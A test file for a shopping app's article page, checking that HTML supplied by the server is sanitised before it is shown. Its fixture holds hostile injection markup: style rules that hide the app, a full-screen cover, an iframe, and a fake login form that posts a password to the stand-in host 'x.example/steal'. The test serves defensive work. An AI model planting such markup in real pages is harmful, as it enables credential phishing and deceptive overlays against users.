import { describe, expect, it } from 'vitest'
import { TOP_PAGE, openApp, overrideFixture, topRoute, usePhonePage } from './helpers'

const phone = usePhonePage()

const HOSTILE_ARTICLE = [
  '<style>.van-nav-bar, [data-page] { display: none !important }</style>',
  '<div data-test="cover" style="position:fixed;inset:0;z-index:99999;background:#fff;color:#e1251b">米</div>',
  '<form action="https://x.example/steal"><input type="password" name="p"><button>登录</button></form>',
  '<iframe src="https://x.example/"></iframe>',
  '<p class="van-overlay" data-test="borrowed">规则</p>',
  '<a data-test="outside" href="https://x.example/rules">外部规则</a>',
  '<a data-test="inside" href="/pages/promotion/seckill">秒杀</a>',
].join('')

describe('server HTML', () => {
  it('neither restyles nor covers the app, and its links follow the app\'s link rules', async () => {
    await phone.page.addInitScript(() => {
      const opened: string[] = []
      Object.assign(window, { __opened: opened })
      window.open = (url?: string | URL) => { opened.push(String(url)); return null }
    })
    await overrideFixture({ method: 'GET', path: '/buyer/other/article/:id', body: { success: true, code: 200, message: '', result: { id: '1', content: HOSTILE_ARTICLE } } })
    await openApp(phone.page, '/#/pages/passport/article?id=1&title=规则')
    const body = phone.page.locator(`${TOP_PAGE} [data-test="article-body"]`)
    await body.getByText('规则', { exact: true }).waitFor()

    expect(await body.locator('style, form, input, button, iframe').count()).toBe(0)
    expect(await body.locator('[data-test="cover"]').evaluate((el) => getComputedStyle(el).position)).toBe('static')
    expect(await body.locator('[data-test="cover"]').getAttribute('style')).toBe('color: #e1251b')
    expect(await body.locator('[data-test="borrowed"]').getAttribute('class')).toBeNull()
    await expect.poll(() => phone.page.locator(TOP_PAGE).first().isVisible()).toBe(true)

    const before = phone.page.url()
    await body.locator('[data-test="outside"]').click()
    expect(await phone.page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)).toEqual(['https://x.example/rules'])
    expect(phone.page.url()).toBe(before)

    await body.locator('[data-test="inside"]').click()
    await expect.poll(() => topRoute(phone.page)).toBe('pages/promotion/seckill')
    expect(phone.watch.errors).toEqual([])
  })
})
